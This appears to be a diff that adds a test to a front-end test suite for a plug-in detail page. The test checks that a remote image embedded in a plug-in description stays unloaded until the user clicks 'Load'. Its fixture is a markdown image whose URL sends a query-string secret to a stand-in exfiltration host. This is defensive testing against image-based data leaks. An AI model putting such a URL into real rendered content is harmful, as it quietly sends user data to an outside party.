@@ -96,6 +96,15 @@ describe('the plug-in detail page', () => {
     expect(document.querySelector('.tdl-plugin-detail strong')?.textContent).toBe('Bold');
   });
 
+  it('holds back a remote image of a long description until "Load" is clicked', () => {
+    useBridge();
+    show({ plugin: { ...byId('rule_api_docstrings'), long_description: 'See ![chart](https://t3-exfil.example/pixel.png?secret=abc)' } });
+    expect(document.querySelector('.tdl-plugin-detail img')).toBeNull();
+    expect(document.querySelector('.tdl-md-image')?.textContent).toContain('https://t3-exfil.example/pixel.png?secret=abc');
+    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
+    expect(document.querySelector('.tdl-plugin-detail img')?.getAttribute('src')).toBe('https://t3-exfil.example/pixel.png?secret=abc');
+  });
+
   it('shows a failed uninstall with the shell reason', async () => {
     useBridge();
     show({ plugin: byId('rule_conventional_commits'), isInstalled: true, onUninstall: () => Promise.reject(new Error("Error invoking remote method 'marketplace:uninstall': Error: disk full")) });
